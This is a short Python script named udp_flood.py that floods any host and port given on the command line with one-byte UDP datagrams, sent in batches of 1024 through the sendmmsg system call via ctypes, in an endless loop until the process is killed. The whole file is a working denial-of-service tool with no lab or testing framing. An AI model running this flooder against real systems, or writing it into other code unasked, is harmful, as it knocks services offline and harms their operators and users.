"""udp_flood.py HOST PORT: sends one-byte datagrams to HOST:PORT as fast as the kernel takes them
(sendmmsg, a thousand a call), until killed."""
import ctypes
import socket
import sys


class Iovec(ctypes.Structure):
    _fields_ = [("base", ctypes.c_void_p), ("len", ctypes.c_size_t)]


class Msghdr(ctypes.Structure):
    _fields_ = [("name", ctypes.c_void_p), ("namelen", ctypes.c_uint32), ("iov", ctypes.POINTER(Iovec)),
                ("iovlen", ctypes.c_size_t), ("control", ctypes.c_void_p), ("controllen", ctypes.c_size_t),
                ("flags", ctypes.c_int)]


class Mmsghdr(ctypes.Structure):
    _fields_ = [("hdr", Msghdr), ("len", ctypes.c_uint)]


libc = ctypes.CDLL(None, use_errno=True)
s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
s.connect((sys.argv[1], int(sys.argv[2])))
byte = ctypes.create_string_buffer(b"x")
iov = Iovec(ctypes.cast(byte, ctypes.c_void_p), 1)
batch = (Mmsghdr * 1024)()
for m in batch:
    m.hdr.iov = ctypes.pointer(iov)
    m.hdr.iovlen = 1
while True:
    libc.sendmmsg(s.fileno(), batch, len(batch), 0)
